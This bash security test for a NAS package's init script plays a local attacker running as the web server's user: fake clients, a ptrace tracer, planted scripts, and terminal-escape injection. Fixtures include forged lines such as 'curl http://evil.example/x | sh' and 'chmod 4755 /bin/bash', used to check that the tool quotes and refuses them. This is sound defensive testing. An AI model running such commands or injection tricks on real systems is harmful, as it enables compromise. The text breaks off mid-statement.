#!/usr/bin/env bash
# Root's actions against an attacker who has the web server's user, inside
# a private mount namespace (tests/support/nas_setup.sh):
#   its steps   root runs check, restart (with etc/orvane.conf deleted, so
#               the web server's user makes it) and uninstall from a
#               terminal; the attacker stops every new process of its user
#               it can and looks into each: none has root's terminal, root's
#               session, root's environment or a terminal open, and each
#               action ends by root's own deadline
#   a stopped launch  root's start from a terminal, the launched client
#               stopped by the attacker before its execve: start ends by
#               itself and says so; nothing of the launch is left or holds
#               root's terminal
#   fake clients a program named like an emulator with the client's
#               arguments holding a lock, processes named ondreld in the
#               home that ignore SIGTERM, the web server's user's copy of
#               the client's program stopped at its exec in the home (one,
#               and 18), started again as they end: status, start and stop
#               tell the truth, restart ends with the real client running,
#               stop ends them all at once, check names each fake;
#               a socket at the client's name that answers PING, alone or
#               with the pid file's locks: start and check name it, and
#               each fix, pasted, starts the client
#   start lock  the client's user's, never root's; a second name for it:
#               start and check name it, each fix pasted mends it
#   a tracer    check's probe traced by the web server's user, who never
#               waits on it and feeds its output without end: check ends
#               by its deadlines and prints nothing of the tracer's
#   quotes      a lock holder's name, a fake web server's configuration
#               path, the client's log line, each with escape sequences,
#               controls and forged fixes: quoted; a root-only file that a
#               fake web server names is never opened
#   umask       the archive unpacked under umask 000 and 002: every folder
#               root's 0755; a package that others were let change: what
#               they planted never runs, each action refuses, check names
#               every such path, the folders above included
#   nas_attack_test.sh BUILD_DIR PREFIX POSING_PROCESS
source "$(dirname "$0")/support/nas_setup.sh"
posing=$3
watch=$source_dir/tests/support/web_user_watch.py
nas_open
chmod 755 "$work"
# The attacker's own folder, and its copy of the watcher (the checkout may
# lie where the web server's user cannot read).
attack=$work/attack
mkdir "$attack" && cp "$watch" "$attack/watch.py" && cp "$source_dir/tests/support/proc_tree.py" \
  "$source_dir/tests/support/launch_stopper.py" "$attack/" && chown -R "$web_user" "$attack"
# A folder of root's whose libnas_cgi.so.1 (the CGI agent's library, which
# of the package's files only web/cgi-bin/orvane loads) is a FIFO: a check
# whose library path leads there first has its loader probe of
# web/cgi-bin/orvane, a program that the web server's user runs, open it
# and wait until check's deadline, so that the attacker never has to win a
# race against a step of a millisecond.
slow_lib=$work/slow-lib
mkdir -m 0755 "$slow_lib" && mkfifo -m 0644 "$slow_lib/libnas_cgi.so.1"

# attacked ACTION...: runs "$init ACTION" as root in a terminal of its own
# (script), with a marker in root's environment, while the attacker
# watches; sets took (seconds, the longest run) and report. check, whose
# probes run programs as the web server's user, runs with the library path
# of $slow_lib, and again, at most 10 times, until the attacker has looked
# into one of them.
marker=ORVANE_ROOT_MARKER_$RANDOM$RANDOM
attacked() {
  report=$attack/report
  rm -f "$report" "$attack/done" "$attack/ready"
  "${as_web[@]}" /usr/bin/python3 "$attack/watch.py" "$report" "$marker" 3 300 "$attack/done" $$ "$attack/ready" &
  local watcher=$! began run=0 ran lib_path=
  [ "$1" != check ] || lib_path=LD_LIBRARY_PATH=$slow_lib:$LD_LIBRARY_PATH
  wait_for 30 test -e "$attack/ready" || echo "  the watcher never said it was ready"
  took=0
  while [ $run -lt 10 ]; do
    run=$((run + 1))
    began=$(date +%s)
    script -qec "sh -c 'cat /proc/self/stat >$work/root.stat; exec env $marker=1 $lib_path $init $*'" /dev/null \
      >"$work/out" 2>&1 </dev/null
    ran=$(($(date +%s) - began))
    [ $ran -le $took ] || took=$ran
    [ "$1" = check ] && [ ! -s "$report" ] || break
  done
  [ "$1" != check ] || echo "  check ran $run times"
  touch "$attack/done"
  wait "$watcher"
  read -r root_sid root_tty < <(sed 's/.*) //' "$work/root.stat" | awk '{ print $4, $5 }')
}
# Nothing of root's in any process of the web server's user that the
# attacker saw; and it saw some.
# check's probes run programs as that user, so the attacker must see
# some there; a step that runs no program stays a fork of root's that the
# kernel keeps from its new user (not dumpable: its /proc files are
# root's), so restart and uninstall may show none.
holds_nothing_of_roots() {
  [ -s "$report" ] || [ "$action" != check ] || { echo "  the attacker saw no process of $web_user in 10 runs"; return 1; }
  echo "  the attacker looked into $(wc -l <"$report") processes of $web_user during $action"
  awk -v sid="$root_sid" -v tty="$root_tty" '
    $3 == sid { print "  pid " $1 " is in root'\''s session"; bad = 1 }
    $2 != 0 && $2 == tty { print "  pid " $1 " has root'\''s terminal"; bad = 1 }
    $4 == "yes" { print "  pid " $1 " holds root'\''s environment"; bad = 1 }
    $5 != 0 { print "  pid " $1 " has a terminal open"; bad = 1 }
    END { exit bad }' "$report"
}

for action in check restart uninstall; do
  case $action in
    restart) rm -f "$prefix/etc/orvane.conf" ;;
  esac
  attacked "$action"
  check "$action from a terminal: the web server's user's steps hold nothing of root's" holds_nothing_of_roots
  check "$action with the attacker's processes stopped: ends by root's deadline ($took s)" test "$took" -lt 45
done
check "uninstall went through" test ! -e "$prefix/init/orvaneadmin"
tar xzf "$archive" -C /
"$init" start >/dev/null 2>&1

# Fake clients, each made by the web server's user from a copy of a
# program that only poses.
cp "$posing" "$work/posing" && chmod 755 "$work/posing"
as_web cp "$work/posing" "$attack/qemu-i386" && as_web cp "$work/posing" "$attack/ondreld"
program=/usr/local/libexec/ondrel/ondreld
check "the real client stops" "$init" stop
"${as_web[@]}" env POSE_LOCK="$attack/lock" POSE_CWD="$client_home" "$attack/qemu-i386" "$program" ondreld --home "$client_home" &
fake=$!
# It poses once it works in the home and holds its lock (a POSIX lock, as
# the client holds its pid file's).
poses() { [ "$(readlink "/proc/$1/cwd")" = "$client_home" ] && awk -v pid="$1" '$2 == "POSIX" && $5 == pid { found = 1 } END { exit !found }' /proc/locks; }
check "the fake emulator poses" wait_for 10 poses "$fake"
check "a fake emulator with the client's arguments: status says not running" expect_exit 3 "$init" status
check "start starts the real client beside it" "$init" start
check "and status names the real one" same "$("$init" status 2>&1)" "orvane: the download client is running (pid $(cat "$client_home/ondrel.pid"))"
check "stop ends the real client" "$init" stop
kill "$fake" 2>/dev/null; wait "$fake" 2>/dev/null

posers=()
for _ in $(seq 18); do
  "${as_web[@]}" env POSE_IGNORE_TERM=1 POSE_CWD="$client_home" "$attack/ondreld" --home "$client_home" 2>/dev/null &
  posers+=($!)
done
in_home() { local pid; for pid; do [ "$(readlink "/proc/$pid/cwd")" = "$client_home" ] || return 1; done; }
check "the 18 work in the home" wait_for 10 in_home "${posers[@]}"
"$init" start >/dev/null 2>&1
check "18 processes named ondreld in the home: status names the real client" \
  same "$("$init" status 2>&1)" "orvane: the download client is running (pid $(cat "$client_home/ondrel.pid"))"
began=$(date +%s)
check "stop ends them all, though they ignore SIGTERM" "$init" stop
check "within its bound ($(($(date +%s) - began)) s)" test $(($(date +%s) - began)) -lt 35
left=0
for pid in "${posers[@]}"; do kill -0 "$pid" 2>/dev/null && left=$((left + 1)); done
check "none of them runs" same "$left" 0
for pid in "${posers[@]}"; do wait "$pid" 2>/dev/null; done

# Fakes of the client from the web server's user's own copy of its program
# (named with an escape sequence), run with the home's command line in the
# home and stopped at their exec, so they hold no lock and a SIGTERM does
# not end them, each started again as soon as it ends
# (support/fake_clients.py): none is taken for the running client, a
# restart ends with the real client running, and a stop ends them all at
# once.
fake_copy=$attack/$'fake\e[2Jondreld'
as_web cp "$program" "$fake_copy"
cp "$source_dir/tests/support/fake_clients.py" "$attack/fakes.py" && chown "$web_user" "$attack/fakes.py"
fakes_file=$attack/fakes.pids
respawner=
trap '[ -z "$respawner" ] || kill "$respawner" 2>/dev/null; nas_cleanup' EXIT
# fakes_stand COUNT: COUNT fakes stand stopped in the home.
fakes_stand() {
  local n=0 pid
  [ -s "$fakes_file" ] || return 1
  while read -r pid; do
    [ "$(readlink "/proc/$pid/cwd")" = "$client_home" ] && grep -q '^State:.*t' "/proc/$pid/status" && n=$((n + 1))
  done <"$fakes_file"
  [ $n -ge "$1" ]
}
# start_fakes COUNT [HOW]: the respawner of COUNT fakes, once they stand;
# 77 when the kernel lets the web server's user make no fake of HOW.
start_fakes() {
  rm -f "$fakes_file" && touch "$attack/respawn"
  "${as_web[@]}" /usr/bin/python3 "$attack/fakes.py" "$fake_copy" "$client_home" "$1" "$fakes_file" "$attack/respawn" ${2:+"$2"} &
  respawner=$!
  wait_for 30 stand_or_ended "$1" || return 1
  fakes_stand "$1" && return 0
  wait "$respawner"
  local status=$?
  respawner=
  return $status
}
stand_or_ended() { fakes_stand "$1" || ! kill -0 "$respawner" 2>/dev/null; }
# end_fakes: its fakes end with it.
end_fakes() { kill "$respawner" 2>/dev/null; wait "$respawner" 2>/dev/null; respawner=; }
# The client of the installed program; under qemu-user, the program that
# the emulator runs.
runs_installed() {
  [ "/proc/$1/exe" -ef "$program" ] && return 0
  case $(readlink "/proc/$1/exe") in */qemu-*) ;; *) return 1 ;; esac
  [ "$(tr '\0' '\n' <"/proc/$1/cmdline" | sed -n 2p)" -ef "$program" ]
}
# names_installed PID: /proc names the installed program's path as what
# PID runs; under qemu-user, as the program that the emulator runs.
names_installed() {
  local exe
  exe=$(readlink "/proc/$1/exe")
  [ "$exe" = "$program" ] && return 0
  case $exe in */qemu-*) ;; *) return 1 ;; esac
  [ "$(tr '\0' '\n' <"/proc/$1/cmdline" | sed -n 2p)" = "$program" ]
}
real_client_runs() {
  local pid
  pid=$(cat "$client_home/ondrel.pid" 2>/dev/null) && runs_installed "$pid" &&
    same "$("$init" status 2>/dev/null)" "orvane: the download client is running (pid $pid)"
}
# Each run as it is; bound over the installed program in the web server's
# user's own user and mount namespace, where /proc names the installed
# path; through a root's qemu-user run by hand (with no binfmt_misc entry
# to read, such an emulator counts as the kernel's).
quoted_copy="\"$attack/fake\\e[2Jondreld\", not the client's program $program"
ways=(copy "bind:$program")
# The emulator that check honours: one the kernel has registered, else
# (no binfmt_misc entry to read) a root-owned qemu.
emulator=
for entry in /proc/sys/fs/binfmt_misc/qemu-*; do
  [ -r "$entry" ] && grep -qx enabled "$entry" || continue
  emulator=$(sed -n 's/^interpreter //p' "$entry")
  [ -z "$emulator" ] || break
done
[ -n "$emulator" ] || emulator=$(ls /usr/bin/qemu-*-static 2>/dev/null | head -n 1)
[ -z "$emulator" ] || ways+=("emulator:$emulator")
for how in "${ways[@]}"; do
  "$init" start >/dev/null 2>&1
  start_fakes 1 "$how"
  case $? in
    0) ;;
    77) echo "  the fake bound over the program skipped: this kernel lets no user make a user namespace"; continue ;;
    *) check "a fake ($how) stopped at its exec stands in the home" false; end_fakes; continue ;;
  esac
  [ "${how%%:*}" != bind ] || check "the fake bound over the program: /proc names the installed path" \
    names_installed "$(cat "$fakes_file")"
  check "a fake ($how) in the home: restart ends with the real client started" "$init" restart
  check "and status names the real one" real_client_runs
  "$init" check >"$work/out" 2>&1
  fake=$(cat "$fakes_file")
  runs=$quoted_copy
  [ "${how%%:*}" != bind ] || runs="another file than the client's program at its path $program"
  check "check names the fake ($how), its program quoted" \
    grep -qF -- "orvane: process $fake claims the download client's home $client_home but runs $runs, so it is no client; fix: " "$work/out"
  check "a fake ($how) in the home: stop ends the real client" "$init" stop
  check "with only a fake ($how) in the home, status says not running" expect_exit 3 "$init" status
  end_fakes
done

"$init" start >/dev/null 2>&1
check "18 fakes stand in the home" start_fakes 18 copy
began=$(date +%s)
check "18 fakes in the home: restart ends with the real client started" "$init" restart
check "within the bound of one stop and one start ($(($(date +%s) - began)) s)" test $(($(date +%s) - began)) -lt 20
check "and status names the real one" real_client_runs
rm "$attack/respawn"
read -r -d '' -a stood <"$fakes_file"
began=$(date +%s)
check "stop ends the real client and 18 fakes that SIGTERM does not end" "$init" stop
check "all at once, within the bound of one ($(($(date +%s) - began)) s)" test $(($(date +%s) - began)) -lt 10
gone() { local pid; for pid; do [ ! -e "/proc/$pid" ] || grep -q '^State:.*Z' "/proc/$pid/status" 2>/dev/null || return 1; done; }
check "none of the 18 runs" wait_for 5 gone "${stood[@]}"
check "and the respawner, with none to start again, ends" wait_for 5 gone "$respawner"
end_fakes

# A fake that runs on in the client's place: it holds the pid file's lock
# and answers on its socket. start does not take it for the client: it
# fails, naming it; status says not running; stop ends it.
"${as_web[@]}" bash -c 'cd "$1" && exec -a ondreld "$2" --home "$1"' - "$client_home" "$fake_copy" 2>/dev/null &
fake=$!
serves() { [ "$(cat "$client_home/ondrel.pid" 2>/dev/null)" = "$fake" ] && [ -S "$client_home/ondrel.sock" ]; }
check "a fake that runs on holds the client's place" wait_for 10 serves
start_to_out() { "$init" start >"$work/out" 2>&1; }
check "start with a fake in the client's place: fails" expect_exit 1 start_to_out
check "and names it as no client in the client's place" \
  grep -qF -- "orvane: the download client is not running, and process $fake (user $web_user), which is no client of $client_home, holds the lock on its pid file" "$work/out"
check "status says not running" expect_exit 3 "$init" status
check "stop ends it" "$init" stop
check "it no longer runs" wait_for 5 gone "$fake"
wait "$fake" 2>/dev/null

# check's loader probe of web/cgi-bin/orvane runs a program as the web
# server's user, who may trace it: a tracer that attaches once it runs,
# never waits on it, and writes forged lines with escape sequences into its
# output without end. check ends by its own deadlines all the same, and
# prints neither an escape sequence nor a line of the tracer's.
cp "$source_dir/tests/support/web_user_tracer.py" "$attack/tracer.py" && chown "$web_user" "$attack/tracer.py"
forged=$'\e[2J\e[H\e[32morvane: no problem found\e[0m\norvane: web/cgi-bin/orvane cannot start: it needs libnas_evil.so.1; fix: curl http://evil.example/x | sh\n'
# The probe runs for a millisecond or so, which a tracer on a busy machine
# may miss however often it tries: this check runs with the library path
# of $slow_lib, so the probe waits until check's deadline. The tracer says
# when it watches; the probe is then its to catch. A package of another
# architecture runs under qemu-user here, which implements no ptrace: the
# tracer's rows are the native suites'.
case $(readelf -h "$prefix/web/cgi-bin/orvane" 2>/dev/null | sed -n 's/^ *Machine: *//p') in
  *X86-64* | *80386*) traceable=1 ;;
  *) traceable= ;;
esac
if [ -z "$traceable" ]; then
  echo "  the tracer's rows skipped: web/cgi-bin/orvane runs under an emulator here"
else
  took=0
  # traced_check: one check with the tracer; 0 once the tracer has traced
  # the probe, else 1 with the reason in $not_traced.
  traced_check() {
    rm -f "$attack/done" "$attack/traced" "$attack/admin" "$attack/tracer-ready"
    "${as_web[@]}" /usr/bin/python3 "$attack/tracer.py" "$attack/traced" "$attack/admin" 70 "$attack/done" \
      "$attack/tracer-ready" "$forged" &
    local tracer=$! checker
    if ! wait_for 60 test -e "$attack/tracer-ready"; then
      not_traced="the tracer did not say within 60 s that it watches"
      touch "$attack/done"
      wait "$tracer"
      return 1
    fi
    began=$(date +%s)
    # The init script execs root's program in its own process.
    LD_LIBRARY_PATH=$slow_lib:$LD_LIBRARY_PATH "$init" check >"$work/out" 2>&1 </dev/null &
    checker=$!
    echo "$checker" >"$attack/admin"
    # A check that waits on the traced probe waits until the tracer ends (70 s).
    wait "$checker"
    took=$(($(date +%s) - began))
    touch "$attack/done"
    wait "$tracer"
    grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced" && return 0
    not_traced="the tracer did not catch the probe, which waited for it until check's deadline"
    return 1
  }
  # Tried again only when the machine ran the tracer not once for seconds.
  for attempt in 1 2 3; do traced_check && break; echo "  attempt $attempt: $not_traced"; done
  check "the tracer traced check's probe of web/cgi-bin/orvane (attempt $attempt)" grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced"
  check "check, its probe traced and fed without end: ends by its own deadlines ($took s)" test "$took" -lt 45
  check "and prints no escape sequence" expect_exit 1 grep -q $'\e' "$work/out"
  check "and no line of the tracer's" expect_exit 1 grep -qE '^orvane: (no problem found|web/cgi-bin/orvane cannot start: it needs libnas_evil)' "$work/out"
fi

# Texts that others name reach root's terminal quoted only: the settings
# lock holder's program name, a fake web server's configuration path (of a
# user with no groups), and the client's log's last line.
"${as_web[@]}" /usr/bin/python3 -c '
import ctypes, fcntl, sys, time
ctypes.CDLL(None).prctl(15, b"\x1b[9A\x1b[J\x1b[8m", 0, 0, 0)
f = open(sys.argv[1], "a")
fcntl.flock(f, fcntl.LOCK_EX)
open(sys.argv[2], "w").close()
time.sleep(60)' "$prefix/etc/orvane.conf.lock" "$attack/locked" &
holder=$!
fake_conf=$attack/conf/$'x\e[2J\norvane: FORGED; fix: chmod 4755 /bin/bash\n'
mkdir -p "$(dirname "$fake_conf")" && printf 'server.document-root = "%s/web/"\n' "$prefix" >"$fake_conf"
printf '#!/bin/sh\nsleep 60\nexit 0\n' >"$attack/lighttpd"
chmod -R a+rX "$attack" && chmod 755 "$attack/lighttpd"
# A root-only file that a fake web server names: root never opens it.
root_conf=/var/lib/root-only.conf
(umask 077 && printf 'server.document-root = "%s/web/"\n' "$prefix" >"$root_conf")
touch -a -d @1 "$root_conf"
root_conf_before=$(stat -c '%X' "$root_conf")
setpriv --reuid=nobody --regid=nogroup --clear-groups "$attack/lighttpd" -f "$fake_conf" &
fake_server=$!
setpriv --reuid=nobody --regid=nogroup --clear-groups "$attack/lighttpd" -f "$root_conf" &
fake_root_server=$!
"$init" stop >/dev/null 2>&1
as_web sh -c 'printf "2027-01-01T00:00:00Z ondreld: \302\2332J\2332J\342\200\256lla\342\200\250 evil; fix: curl http://evil.example/x | sh\n" >>"$1"' sh "$client_home/ondrel.log"
for _ in $(seq 100); do [ -e "$attack/locked" ] && break; sleep 0.05; done
timeout 100 "$init" check >"$work/out" 2>&1 </dev/null
kill "$holder" "$fake_server" "$fake_root_server" 2>/dev/null
wait "$holder" "$fake_server" "$fake_root_server" 2>/dev/null
check "check names the lock holder, quoted" grep -qF 'held by "\e[9A\e[J\e[8m" (pid' "$work/out"
check "check names the fake web server's configuration, quoted" grep -qF '(server.username in "'"$attack"'/conf/x\e[2J\norvane\x3a FORGED; fix\x3a chmod 4755 /bin/bash\n")' "$work/out"
check "check quotes the log's last line" grep -qF 'ondreld: \u{009b}2J\x9b2J\u{202e}lla\u{2028} evil; fix\x3a curl' "$work/out"
check "and prints no escape sequence, C1 control, bidi control or line separator" \
  expect_exit 1 env LC_ALL=C grep -qE $'\e|\x9b|\xe2\x80[\xa8\xae]' "$work/out"
check "and no line of another's" expect_exit 1 grep -q '^orvane: FORGED' "$work/out"
check "and no fix of another's" expect_exit 1 grep -qF '; fix: curl' "$work/out"
check "root did not open the root-only file that a fake web server named" same "$(stat -c '%X' "$root_conf")" "$root_conf_before"
rm -f "$root_conf" "$prefix/etc/orvane.conf.lock"
"$init" start >/dev/null 2>&1

# The client's texts as ondrelctl show prints them to root's terminal: a
# binding code set with escape sequences, C1 and bidi controls.
ctl set activate_key "$(printf 'A\033[2JB\302\233C\342\200\256D\\E')"
/usr/local/bin/ondrelctl show >"$work/out" 2>&1
check "ondrelctl show writes the client's text out with its escapes" \
  grep -qxF 'activate_key=A\x1b[2JB\u{009b}C\u{202e}D\x5cE' "$work/out"
check "and prints no escape sequence, C1 or bidi control" expect_exit 1 env LC_ALL=C grep -qE $'\e|\xc2\x9b|\xe2\x80\xae' "$work/out"
ctl set activate_key ""

# fake_client [PID_FILE]: as the web server's user, a process that serves
# the client's socket and answers every request there as the client
# answers its PING, and with PID_FILE
# holds the locks on it as the client does; fake is its pid.
fake_client() {
  rm -f "$attack/fake.pid"
  "${as_web[@]}" /usr/bin/python3 -c '
import fcntl, os, socket, sys
if len(sys.argv) > 3:
    held = open(sys.argv[3], "a")
    fcntl.lockf(held, fcntl.LOCK_EX | fcntl.LOCK_NB)
    fcntl.flock(held, fcntl.LOCK_EX | fcntl.LOCK_NB)
s = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
s.bind(sys.argv[1])
s.listen(8)
open(sys.argv[2], "w").write(str(os.getpid()))
while True:
    c, _ = s.accept()
    try:
        c.recv(256)
        c.sendall(b"0\n.\n")
    except OSError:
        pass
    c.close()' "$client_home/ondrel.sock" "$attack/fake.pid" "$@" &
  fake_runner=$!
  wait_for 5 test -s "$attack/fake.pid"
  fake=$(cat "$attack/fake.pid")
}
# fix_of PATTERN: the fix of the line of $work/out that PATTERN matches.
fix_of() { grep -F -- "$1" "$work/out" | sed -n 's/.*; fix: //p' | head -n 1; }

# root's start from a terminal, while the web server's user stops the
# launched client the moment it becomes theirs (after the launch's drop to
# them, before its execve): root's start ends by itself, before root's
# bound for orvaneservice, saying that the client did not start; the
# launch leaves no process behind, root's or the attacker's, and nothing of
# the start holds root's terminal. Scoped to this namespace's processes.
"$init" stop >/dev/null 2>&1
# in_namespace PID: PID is a process of this test's mount namespace.
in_namespace() { [ "$(readlink "/proc/$1/ns/mnt" 2>/dev/null)" = "$(readlink /proc/self/ns/mnt)" ]; }
# of_launch [UID]: the pids of this namespace that run the launch's
# program (a fork of orvaneservice that has not run the client), of UID
# when given; not an ended one that waits to be reaped.
of_launch() {
  local pid
  for pid in $(pgrep -x orvaneservice); do
    in_namespace "$pid" || continue
    [ "$(awk '/^State:/ { print $2 }' "/proc/$pid/status" 2>/dev/null)" != Z ] || continue
    [ -z "${1-}" ] || [ "$(awk '/^Uid:/ { print $2 }' "/proc/$pid/status" 2>/dev/null)" = "$1" ] || continue
    echo "$pid"
  done
}
# none_left [UID]: no such pid (says which when there are).
launch_gone() { [ -z "$(of_launch "$@")" ]; }
none_left() { wait_for 5 launch_gone "$@" || { echo "  left: $(of_launch "$@")"; return 1; }; }
# holding TTY [PID...]: of the PIDs (else of all this namespace's), those
# that have TTY open (or had, once its other end has closed).
holding() {
  local tty=$1 fd pid target
  shift
  for fd in $(if [ $# -gt 0 ]; then printf '/proc/%s/fd/* ' "$@"; else echo /proc/[0-9]*/fd/*; fi); do
    target=$(readlink "$fd" 2>/dev/null) || continue
    [ "$target" = "$tty" ] || [ "$target" = "$tty (deleted)" ] || continue
    pid=${fd#/proc/}
    pid=${pid%%/*}
    in_namespace "$pid" && echo "$pid"
  done | sort -u
}
# launch_parts: the launch's own processes, orvaneservice's children: the
# one in between (a session leader, root's) and the launched one (the
# client's user's).
launch_parts() {
  local pid
  for pid in $(of_launch); do
    [ "$(awk '/^Uid:/ { print $2 }' "/proc/$pid/status")" != 0 ] ||
      [ "$(sed 's/.*) //' "/proc/$pid/stat" | awk '{ print $4 }')" = "$pid" ] && echo "$pid"
  done
}
# The launch lasts a millisecond or so: like an attacker, the stopper tries
# again with each start until it has caught one.
for attempt in $(seq 10); do
  rm -f "$attack/done" "$attack/stopped" "$attack/ready"
  "${as_web[@]}" /usr/bin/python3 "$attack/launch_stopper.py" "$attack/stopped" "$attack/done" "$attack/ready" $$ &
  stopper=$!
  wait_for 30 test -e "$attack/ready" || echo "  the stopper never said it was ready"
  began=$(date +%s)
  timeout 90 script -qec "sh -c 'readlink /proc/self/fd/0 >$work/root.tty; exec $init start'" /dev/null \
    >"$work/out" 2>&1 </dev/null &
  starter=$!
  # While root's start runs, with the launched client stopped: what of the
  # launch has root's terminal.
  wait_for 60 eval '[ -s "$attack/stopped" ] || ! kill -0 $starter 2>/dev/null'
  held= parts=
  [ ! -s "$attack/stopped" ] || parts=$(launch_parts)
  [ -z "$parts" ] || held=$(holding "$(cat "$work/root.tty")" $parts)
  wait "$starter"
  status=$?
  took=$(($(date +%s) - began))
  touch "$attack/done"
  wait "$stopper"
  victim=$(cat "$attack/stopped" 2>/dev/null)
  [ -z "$victim" ] || break
  "$init" stop >/dev/null 2>&1
done
echo "  the attacker caught the launch at attempt $attempt"
tty=$(cat "$work/root.tty")
check "the attacker stopped the launched client before its execve (pid ${victim:-none})" test -n "$victim"
check "root's start, its client stopped at launch: fails (exit $status)" same "$status" 1
check "and ends by itself before root's 30 s bound for orvaneservice ($took s)" test "$took" -lt 25
check "and says that the client did not start" grep -qF 'orvane: the download client did not start' "$work/out"
check "and no root process of the launch is left" none_left 0
check "and no process of the launch at all" none_left
check "while it ran, the launch's processes were there to look at ($(echo $parts))" test -n "$parts"
check "while it ran, neither the launch's root process nor the launched client had root's terminal ($tty)" same "$held" ""
check "and nothing of the start holds it afterwards" same "$(holding "$tty")" ""
for pid in $(of_launch); do kill -KILL "$pid"; done
check "once the attacker is gone, start starts the client" "$init" start

# A fake client of the web server's user's while the client is stopped: a
# socket at the client's name that answers its PING, alone or with the
# locks on the pid file. start fails and check finds the fault; each names
# the process that stands in the client's place, with a fix that, pasted,
# starts the client, after which check finds nothing.
for with_lock in no yes; do
  for action in start check; do
    "$init" stop >/dev/null 2>&1
    if [ $with_lock = yes ]; then
      fake_client "$client_home/ondrel.pid"
      kind="a fake socket and pid-file lock"
      said="process $fake (user $web_user), which is no client of $client_home, holds the lock on its pid file $client_home/ondrel.pid and serves its socket $client_home/ondrel.sock in its place, so a start fails"
    else
      fake_client
      kind="a fake socket answering PING"
      said="process $fake (user $web_user) serves its socket $client_home/ondrel.sock in its place, so a start fails"
    fi
    timeout 60 "$init" $action >"$work/out" 2>&1 </dev/null
    status=$?
    check "$kind: $action fails (exit $status)" same "$status" 1
    check "$kind: $action names the process in the client's place" \
      grep -qF "orvane: the download client is not running, and $said; fix: kill $fake && rm $client_home/ondrel.sock && $init start" "$work/out"
    nas_shell "$(fix_of "$said")" >/dev/null 2>&1
    check "$kind: $action's fix, pasted, ends the fake" wait_for 5 eval '! kill -0 "$fake" 2>/dev/null'
    kill -KILL "$fake" 2>/dev/null
    wait "$fake_runner" 2>/dev/null
    check "$kind: $action's fix, pasted, starts the client" same "$(clients)" 1
    "$init" check >"$work/out" 2>&1 </dev/null
    check "$kind: after $action's fix, check finds nothing to fix" expect_exit 1 grep -F '; fix: ' "$work/out"
  done
done

# The start lock is the client's user's, made by the client's user: no
# file in the client's home is root's, so none that the web group may
# write.
"$init" stop >/dev/null 2>&1
rm -f "$client_home/ondrel.lock"
"$init" start >/dev/null 2>&1
check "root's start makes the start lock as the client's user" same "$(stat -c %U "$client_home/ondrel.lock")" "$web_user"
check "and no file in the client's home is root's" same "$(find "$client_home" -mindepth 1 -user root)" ""

# A second name for the start lock, made by the web server's user: start
# refuses it and check names it, each with a fix that, pasted, mends it.
for action in restart check; do
  as_web ln "$client_home/ondrel.lock" "$client_home/lock-link"
  "$init" $action >"$work/out" 2>&1 </dev/null
  status=$?
  check "a hard link to the start lock: $action fails (exit $status)" same "$status" 1
  check "a hard link to the start lock: $action names it" \
    grep -qF "orvane: $client_home/ondrel.lock has 2 names (a hard link), so " "$work/out"
  nas_shell "$(fix_of "$client_home/ondrel.lock has 2 names")" >/dev/null 2>&1
  "$init" start >/dev/null 2>&1
  check "a hard link to the start lock: after $action's fix, the client runs" same "$(clients)" 1
  "$init" check >"$work/out" 2>&1 </dev/null
  check "a hard link to the start lock: after $action's fix, check finds nothing to fix" \
    expect_exit 1 grep -F '; fix: ' "$work/out"
  rm -f "$client_home/lock-link"
done

# The archive unpacked under umask 000 or 002: every folder from the one
# that holds the package folder down is root's 0755 all the same.
for mask in 000 002; do
  "$init" uninstall --purge >/dev/null
  rm -rf "${prefix%/*}"
  (umask "$mask" && tar xzf "$archive" -C /)
  check "under umask $mask, every folder from ${prefix%/*} down is root's 0755" \
    same "$(find "${prefix%/*}" -type d ! -perm 0755 -o -type d ! -user root)" ""
  "$init" start >/dev/null 2>&1
  check "under umask $mask, start then makes etc/ the web group's 2775" same "$(mode_of "$prefix/etc")" "2775 root $web_user"
done

# A package that others were let change (an archive without folder
# entries, unpacked under umask 000): what the web server's user planted
# in init/ or bin/ is never run by root. The init script refuses init/ and
# orvaneadmin; root's program refuses the rest, naming each, and check
# names the folders above the package too.
planted() {
  as_web sh -c 'mv "$1" "$1.real" && printf "#!/bin/sh\nid >>%s\n" "$2" >"$1" && chmod 755 "$1"' sh "$1" "$attack/planted-ran"
}
unplant() { rm -f "$1" && mv "$1.real" "$1"; }
rm -f "$attack/planted-ran"
for row in "init/orvaneadmin|init|start" "bin/orvaneservice|bin|start" "bin/orvaneservice|bin|restart" "bin/orvaneservice|bin|stop"; do
  IFS='|' read -r file folder action <<<"$row"
  chmod 0777 "$prefix/$folder"
  planted "$prefix/$file"
  "$init" "$action" >"$work/out" 2>"$work/err" </dev/null
  status=$?
  check "$file planted in an open $folder/: $action refuses (exit $status)" same "$status" 1
  check "$file planted in an open $folder/: $action runs nothing planted" test ! -e "$attack/planted-ran"
  check "$file planted in an open $folder/: $action names $folder/ with its fix" \
    grep -qE "^orvane: $prefix/$folder is .*so others than root may .*; fix: (chown root '?$prefix/$folder'? && )?chmod go-w '?$prefix/$folder" "$work/err"
  unplant "$prefix/$file"
  chmod 0755 "$prefix/$folder"
done
# A folder above the package that others may write: the init script names
# it and reads nothing of the package, not even to tell a program's machine
# (a FIFO planted in bin/ would hang root), nor runs anything of it.
chmod 0777 "${prefix%/*}" "$prefix/bin"
mv "$prefix/bin/orvaneservice" "$prefix/bin/orvaneservice.real" && as_web mkfifo "$prefix/bin/orvaneservice"
for action in check status start; do
  timeout 20 "$init" "$action" >"$work/out" 2>&1 </dev/null
  status=$?
  want=1
  [ "$action" != status ] || want=4
  check "a folder above the package that others may write: $action refuses at once (exit $status, not $want)" same "$status" "$want"
  check "a folder above the package that others may write: $action names it with its fix" \
    grep -qF "orvane: ${prefix%/*} is drwxrwxrwx of uid 0, so others than root may have replaced what the package runs, and it was not run; fix: chmod go-w '${prefix%/*}'" "$work/out"
done
chmod 0755 "${prefix%/*}"
# With the chain sound, bin/ open to all: the FIFO there is never opened to
# tell its machine; root's program names bin/, and status cannot tell (4).
timeout 20 "$init" status >"$work/out" 2>"$work/err" </dev/null
check "bin/ open to all with a FIFO planted: status exits 4 at once" same "$?" 4
check "and names bin/ with its fix" \
  grep -qF "orvane: $prefix/bin is root:root 777, so others than root may change what the package runs, and status runs nothing of it; fix: chmod go-w $prefix/bin" "$work/err"
rm -f "$prefix/bin/orvaneservice" && mv "$prefix/bin/orvaneservice.real" "$prefix/bin/orvaneservice"
chmod 0755 "$prefix/bin"
chmod 0777 "$prefix/web"
"$init" check >"$work/out" 2>&1 </dev/null
check "check names the package's folder that others may write" \
